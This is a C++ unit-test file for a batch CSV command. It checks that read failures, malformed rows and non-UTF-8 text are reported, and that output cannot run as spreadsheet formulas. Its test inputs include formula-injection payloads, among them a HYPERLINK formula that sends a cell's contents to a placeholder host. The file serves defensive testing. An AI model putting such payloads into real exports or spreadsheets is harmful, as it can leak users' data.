// The batch against hostile or damaged input: no row is lost or mangled
// without a word, a failing input is never taken for its end, and what goes
// out is safe to open in a spreadsheet.
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>
#include <streambuf>

#include <nlohmann/json.hpp>

#include "cartelle_prova.hpp"
#include "zentavo/cli/csv.hpp"
#include "zentavo/cli/lotto.hpp"
#include "zentavo/engine/errore.hpp"
#include "zentavo/zentavo_dll.h"

namespace zentavo::cli {
namespace {

namespace fs = std::filesystem;

std::vector<std::string> Righe(const std::string &testo)
{
    std::vector<std::string> r;
    std::istringstream s(testo);
    for (std::string riga; std::getline(s, riga);) r.push_back(riga);
    return r;
}

struct Lotto {
    std::string uscita;
    EsitoLotto esito;
};

Lotto Esegui(const std::string &ingresso, OpzioniLotto opzioni = {})
{
    static Calcolatore calcolatore(prova::InstallazioneDellaBuild());
    if (opzioni.campi.empty() && opzioni.forma == FormaLotto::Breve) opzioni.campi = {"id", "lon", "lat", "esito"};
    std::istringstream in(ingresso);
    std::ostringstream out;
    Lotto l;
    l.esito = EseguiLotto(calcolatore, in, out, opzioni);
    l.uscita = out.str();
    return l;
}

// Gives `testo`, then fails as a disk or a network file system does.
class FlussoCheSiGuasta : public std::streambuf {
public:
    explicit FlussoCheSiGuasta(std::string testo) : testo_(std::move(testo))
    {
        setg(testo_.data(), testo_.data(), testo_.data() + testo_.size());
    }

protected:
    int_type underflow() override { throw std::ios_base::failure("errore di lettura simulato"); }

private:
    std::string testo_;
};

TEST(LottoIngresso, UnErroreDiLetturaNonELaFineDelFile)
{
    Calcolatore calcolatore(prova::InstallazioneDellaBuild());
    FlussoCheSiGuasta guasto("id,lon,lat\n1,12.5,41.9\n2,12.5,41.9\n3,12.5,41.9\n4,12.5,4");
    std::istream in(&guasto);
    std::ostringstream out;
    try {
        EseguiLotto(calcolatore, in, out, {});
        ADD_FAILURE() << "a batch read in part ended as if whole:\n" << out.str();
    } catch (const engine::ErroreZentavo &e) {
        EXPECT_EQ(e.codice(), ZENTAVO_ERR_FILE);
        EXPECT_NE(std::string(e.what()).find("non è stato letto tutto"), std::string::npos) << e.what();
    }
}

// A read that fails after many rows (several blocks, while the computing
// threads work on the rows before it) loses only the block being read: every
// block before it is written whole, in order and as a full run writes it, and
// the failure is still reported.
TEST(LottoIngresso, UnErroreDiLetturaDopoMolteRigheLasciaIBlocchiPrecedentiIntatti)
{
    Calcolatore calcolatore(prova::InstallazioneDellaBuild());
    const long siti = 5000;
    std::string righe = "id,lon,lat\n";
    for (long i = 0; i < siti; ++i)
        righe += std::to_string(i) + "," + std::to_string(7.0 + 0.0011 * i) + "," + std::to_string(37.0 + 0.0017 * i) + "\n";
    for (const int thread : {1, 2, 3}) {
        OpzioniLotto opzioni;
        opzioni.thread = thread;
        std::istringstream intero(righe);
        std::ostringstream completo;
        std::vector<long> avanzamenti;
        EseguiLotto(calcolatore, intero, completo, opzioni, [&](long fatti) { avanzamenti.push_back(fatti); });
        ASSERT_GE(avanzamenti.size(), 3u) << "the input should span several blocks";
        const long righeBlocco = avanzamenti.front();

        FlussoCheSiGuasta guasto(righe);  // fails once the text is read, in the last block
        std::istream in(&guasto);
        std::ostringstream out;
        EXPECT_THROW(EseguiLotto(calcolatore, in, out, opzioni), engine::ErroreZentavo) << thread << " thread";
        const std::string scritto = out.str();
        EXPECT_EQ(static_cast<long>(Righe(scritto).size()) - 1, siti / righeBlocco * righeBlocco) << thread << " thread";
        EXPECT_EQ(completo.str().substr(0, scritto.size()), scritto) << thread << " thread";
    }
}

// Rows that cannot be read keep their place, say why (line and column), and
// the rows after them are computed.
TEST(LottoIngresso, LeRigheIllegibiliTengonoIlPostoELaLetturaProsegue)
{
    const std::string lunga = "x," + std::string(kLunghezzaMassimaRiga, '9') + ",41.9\n";
    const std::string ingresso = "id,lon,lat\n"
                                 "a,12.5,41.9\n" +
                                 lunga +
                                 "b,12.5,41.9\n"
                                 "\"c,12.5,41.9\n"
                                 "\"d\"x,12.5,41.9\n"
                                 "e,12.5\n"
                                 "f,12.5,41.9,,,,,,,,,,,,\n"
                                 "g,12.5,41.9\n";
    const auto righe = Righe(Esegui(ingresso).uscita);
    const std::vector<std::string> attese = {
        "id,lon,lat,esito",
        "a,12.5,41.9,ok",
        "2,,,\"ERRORE: riga 3: più lunga di 1048576 byte, non letta\"",
        "b,12.5,41.9,ok",
        "4,,,\"ERRORE: riga 5, colonna 1: virgolette non chiuse\"",
        "5,,,\"ERRORE: riga 6, colonna 1: testo dopo le virgolette di chiusura\"",
        "6,,,ERRORE: riga 7: 2 campi invece di 3",
        "7,,,ERRORE: riga 8: 15 campi invece di 3",
        "g,12.5,41.9,ok",
    };
    EXPECT_EQ(righe, attese);
}

// Spreadsheet-saved files: repeated byte-order marks, quotes inside a field,
// text that is not UTF-8.
TEST(LottoIngresso, FileDeiFogliDiCalcolo)
{
    // Two marks (a file saved twice by different tools) must not hide `id`.
    EXPECT_EQ(Righe(Esegui("\xEF\xBB\xBF\xEF\xBB\xBFid,lon,lat\nRoma,12.5,41.9\n").uscita)[1], "Roma,12.5,41.9,ok");

    // A quote inside a field that does not begin with one is kept as it is,
    // and written back quoted so that it reads back the same.
    const std::string formula = "=HYPERLINK(\"http://x/?a=\"&A1;\"c\")";
    const auto righe = Righe(Esegui("id,lon,lat\n" + formula + ",12.5,41.9\n").uscita);
    ASSERT_EQ(righe.size(), 2u);
    EXPECT_EQ(DivideRigaCsv(righe[1])[0], "'" + formula);

    // JSON lines: every row written, a Windows-1252 byte read as such.
    std::string ingresso = "id,lon,lat\n";
    for (int i = 0; i < 5000; ++i) ingresso += (i == 4100 ? std::string("Citt\xE0") : std::to_string(i)) + ",12.5,41.9\n";
    OpzioniLotto jsonl;
    jsonl.forma = FormaLotto::Jsonl;
    const Lotto l = Esegui(ingresso, jsonl);
    const auto linee = Righe(l.uscita);
    ASSERT_EQ(linee.size(), 5000u);
    EXPECT_EQ(nlohmann::json::parse(linee[4100])["id"], "Città");
    EXPECT_EQ(nlohmann::json::parse(linee[4999])["id"], "4999");
    EXPECT_EQ(l.esito.windows1252, 1);
    EXPECT_EQ(l.esito.errori, 0);
}

// Text that a spreadsheet would run as a formula goes out as text, numbers
// as numbers; control bytes are quoted, never written bare.
TEST(LottoIngresso, UscitaSicuraPerIFogliDiCalcolo)
{
    struct Caso {
        std::string id, atteso;  // the id as read, and as the output row's first field reads back
    };
    const Caso casi[] = {
        {"=1+1", "'=1+1"},         {"+39 055 123", "'+39 055 123"}, {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"}, {"\tX", "'\tX"},               {"-12.5", "-12.5"},
        {"+7", "+7"},              {"-1,5e3", "-1,5e3"},           {"-inf", "'-inf"},
        {"a\x01" "b", "a\x01" "b"}, {"Roma", "Roma"},
    };
    std::string ingresso = "id;lon;lat\n";
    for (const Caso &c : casi) ingresso += CampoCsv(c.id, ';') + ";12,5;41,9\n";
    ingresso += "\"\r=A1\";12,5;41,9\n";
    ingresso += std::string("n\0l", 3) + ";12,5;41,9\n";
    const std::string uscita = Esegui(ingresso).uscita;
    const auto righe = Righe(uscita);
    ASSERT_EQ(righe.size(), std::size(casi) + 3);
    for (std::size_t i = 0; i < std::size(casi); ++i)
        EXPECT_EQ(DivideRigaCsv(righe[i + 1], ';')[0], casi[i].atteso) << casi[i].id;
    EXPECT_EQ(righe[std::size(casi) + 1].rfind("\"'\r=A1\";", 0), 0u);
    EXPECT_EQ(righe[std::size(casi) + 2], std::string("\"n\0l\";12,5;41,9;ok", 18));
    // Negative coordinates are numbers: never marked.
    EXPECT_EQ(Righe(Esegui("id,lon,lat\nR,-12.5,41.9\n").uscita)[1], "R,-12.5,41.9,fuori griglia");
}

// Messages that quote the input stay one short line of printable UTF-8.
TEST(LottoIngresso, IMessaggiCitanoLIngressoInBreve)
{
    Calcolatore calcolatore(prova::InstallazioneDellaBuild());
    const std::string intestazione = "id,l\x01on," + std::string(200000, 'x') + ",\xFF\n";
    std::istringstream in(intestazione + "1,2,3,4\n");
    std::ostringstream out;
    try {
        EseguiLotto(calcolatore, in, out, {});
        ADD_FAILURE() << "no lon column";
    } catch (const engine::ErroreZentavo &e) {
        const std::string messaggio = e.what();
        EXPECT_LT(messaggio.size(), 600u) << messaggio.size();
        EXPECT_EQ(messaggio.find_first_of(std::string("\x01\xFF\n", 3)), std::string::npos) << messaggio;
        EXPECT_NE(messaggio.find("\"l\\x01on\""), std::string::npos) << messaggio;
        EXPECT_NE(messaggio.find("(200000 byte)"), std::string::npos) << messaggio;
        EXPECT_NE(messaggio.find("\"\\xFF\""), std::string::npos) << messaggio;
    }
    // A value's quotation is cut too, and the row still names line and column.
    const auto righe = Righe(Esegui("id,lon,lat\nA," + std::string(5000, '7') + "x,41.9\n").uscita);
    ASSERT_EQ(righe.size(), 2u);
    EXPECT_LT(DivideRigaCsv(righe[1]).back().size(), 300u);
    EXPECT_NE(righe[1].find("riga 2, colonna 2 (lon)"), std::string::npos) << righe[1];
}

// The command: a failing input is an error and the previous output stays.
TEST(LottoIngresso, IlComandoNonScambiaUnGuastoPerLaFine)
{
    const prova::CartellaTemporanea lavoro("lotto_ingresso_guasto");
    const fs::path uscita = lavoro.percorso() / "risultati.csv";
    std::ofstream(uscita) << "risultati precedenti\n";
    struct Caso {
        const char *nome, *ingresso, *inErrore;
    };
    const Caso casi[] = {
        {"endless bytes with no line end", "/dev/zero", "Riga 1 (intestazione) più lunga di 1048576 byte"},
        {"a folder", "/", "non è stato letto tutto"},
    };
    for (const Caso &c : casi) {
        SCOPED_TRACE(c.nome);
        const prova::Esito e = prova::EseguiZentavo(lavoro.percorso() / "esecuzione",
                                                    "lotto " + prova::OpzioneCartellaDimostrativa() + " -i " +
                                                        c.ingresso + " -o '" + uscita.string() + "'");
        EXPECT_EQ(e.stato, 1);
        EXPECT_NE(e.err.find(c.inErrore), std::string::npos) << e.err;
        EXPECT_LT(e.err.size(), 400u);
        EXPECT_EQ(prova::LeggeFile(uscita), "risultati precedenti\n");
    }
}

// The command says when it read text as Windows-1252.
TEST(LottoIngresso, IlComandoDiceQuandoLeggeWindows1252)
{
    const prova::CartellaTemporanea lavoro("lotto_windows1252");
    const prova::Esito e = prova::EseguiZentavo(lavoro.percorso() / "esecuzione",
                                                "lotto " + prova::OpzioneCartellaDimostrativa() + " --formato jsonl",
                                                "id,lon,lat\nCitt\xE0,12.5,41.9\nRoma,12.5,41.9\n");
    EXPECT_EQ(Righe(e.out).size(), 2u);
    EXPECT_NE(e.out.find("\"id\":\"Città\""), std::string::npos) << e.out;
    EXPECT_NE(e.err.find("1 righe con testo non UTF-8, lette come Windows-1252"), std::string::npos) << e.err;
}

}  // namespace
}  // namespace zentavo::cli
